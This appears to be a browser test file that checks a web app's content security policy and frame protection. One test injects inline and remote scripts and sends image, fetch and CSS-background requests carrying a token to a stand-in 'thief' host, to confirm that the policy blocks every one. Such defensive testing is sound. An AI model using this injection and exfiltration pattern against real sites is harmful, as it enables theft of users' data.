// The page keeps out what is not its own: it is served under a policy built
// from its build's keys, a script from anywhere else or written into it runs
// nothing and reaches no one, and no other site may frame it.
import { readFileSync } from 'node:fs';
import { join } from 'node:path';

import { builtValues, contentSecurityPolicy } from '../devserver/pagePolicy';
import { openPhonePage, takePolicyViolations } from './support/browser';
import { BASE_URL, ROOT, until } from './support/server';
import { browserForTests } from './support/session';

const browser = browserForTests();
const THIEF = 'https://thief.zentavio.test';
const OTHER_SITE = 'https://other.zentavio.test';

test('the page and every app address are served under the policy of the build’s own keys, with no sniffing and no referrer', async () => {
  const dist = join(ROOT, 'dist');
  // The keys are read from the build itself, not from the server's environment.
  const values = builtValues(dist, readFileSync(join(dist, 'index.html'), 'utf8'));
  expect(values).toMatchObject({ METEOR_TOKEN: expect.any(String) });
  for (const path of ['/', '/some/screen']) {
    const response = await fetch(`${BASE_URL}${path}`);
    expect(response.headers.get('content-security-policy')).toBe(contentSecurityPolicy(values ?? {}));
    expect(response.headers.get('x-content-type-options')).toBe('nosniff');
    expect(response.headers.get('referrer-policy')).toBe('no-referrer');
  }
});

test('a script written into the page or from another site runs nothing and reaches no one, and each refusal is reported', async () => {
  const { page, errors } = await openPhonePage(browser());
  const reached: string[] = [];
  await page.context().route(`${THIEF}/**`, async (route) => {
    reached.push(route.request().url());
    await route.fulfill({ status: 200, contentType: 'text/javascript', body: 'window.__stolen = true;' });
  });
  await page.goto(BASE_URL);
  await page.getByTestId('Login.email').waitFor({ state: 'visible', timeout: 20000 });
  // What an injected markup or script would try: its own code, a script of another site, and
  // sending what it read away by a picture, a request and a style's background.
  await page.evaluate(`{
    const inline = document.createElement('script');
    inline.textContent = 'window.__stolen = true;';
    document.body.append(inline);
    const outside = document.createElement('script');
    outside.src = '${THIEF}/steal.js';
    document.body.append(outside);
    new Image().src = '${THIEF}/picture?token=1';
    fetch('${THIEF}/send?token=1').catch(() => undefined);
    document.body.insertAdjacentHTML('beforeend', '<div style="background: url(${THIEF}/style)">x</div>');
  }`);
  const refused = await until(
    async () => [...errors],
    (seen) => seen.filter((line) => line.startsWith("The page's policy refused")).length >= 5,
  );
  expect(takePolicyViolations().map((line) => line.replace(/ from .*/, ''))).toEqual(
    expect.arrayContaining([
      "The page's policy refused script-src-elem inline",
      `The page's policy refused script-src-elem ${THIEF}/steal.js`,
      `The page's policy refused img-src ${THIEF}/picture?token=1`,
      `The page's policy refused connect-src ${THIEF}/send?token=1`,
      "The page's policy refused style-src-attr inline",
    ]),
  );
  expect(refused.length).toBeGreaterThanOrEqual(5);
  expect(await page.evaluate('window.__stolen')).toBeUndefined();
  expect(reached).toEqual([]);
});

test('another site cannot frame the app, which it could without the policy', async () => {
  const { page } = await openPhonePage(browser());
  const context = page.context();
  // A public site may reach this machine's server only with the browser's leave.
  await context.grantPermissions(['local-network-access']);
  const frames = `<iframe id="framed" src="${BASE_URL}/"></iframe><iframe id="unguarded" src="${BASE_URL}/?unguarded"></iframe>`;
  await context.route(`${OTHER_SITE}/**`, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: frames }));
  // The same page with its policy taken off, to show what the policy stops.
  await context.route((url) => url.origin === BASE_URL && url.search === '?unguarded', async (route) => {
    const response = await route.fetch();
    const headers = { ...response.headers() };
    delete headers['content-security-policy'];
    await route.fulfill({ response, headers });
  });
  const refusal = page.waitForEvent('console', (message) => /frame-ancestors/.test(message.text()));
  await page.goto(`${OTHER_SITE}/`);
  await page.frameLocator('#unguarded').getByTestId('Login.email').waitFor({ state: 'visible', timeout: 20000 });
  await refusal;
  expect(await page.frameLocator('#framed').locator('#root').count()).toBe(0);
});
